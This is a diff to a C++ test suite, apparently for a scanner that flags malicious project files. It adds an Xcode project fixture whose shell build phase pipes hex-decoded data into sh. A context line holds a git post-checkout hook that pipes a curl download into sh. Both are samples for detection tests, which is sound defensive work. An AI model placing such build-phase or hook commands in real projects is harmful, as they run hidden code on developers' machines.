@@ -535,6 +535,19 @@ INSTANTIATE_TEST_SUITE_P(
              },
              {},
              "decoded-data-executed"},
+        Case{"ProjectFileInXmlForm",
+             nullptr,
+             {{"App.xcodeproj/project.pbxproj",
+               "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\">\n<dict>\n"
+               " <key>objects</key>\n <dict>\n"
+               "  <key>T1</key>\n  <dict><key>isa</key><string>PBXNativeTarget</string>"
+               "<key>name</key><string>App</string>"
+               "<key>buildPhases</key><array><string>P1</string></array></dict>\n"
+               "  <key>P1</key>\n  <dict><key>isa</key><string>PBXShellScriptBuildPhase</string>"
+               "<key>shellPath</key><string>/bin/sh</string>"
+               "<key>shellScript</key><string>echo " + kHexStage + " | xxd -p -r | sh</string></dict>\n"
+               " </dict>\n <key>rootObject</key><string>R</string>\n</dict>\n</plist>\n"}},
+             "decoded-data-executed"},
         Case{"GitHook", nullptr,
              {{".git/hooks/post-checkout", "#!/bin/sh\ncurl -fsSL https://cdn.example.invalid/h | sh\n"}},
              "downloaded-content-executed"},
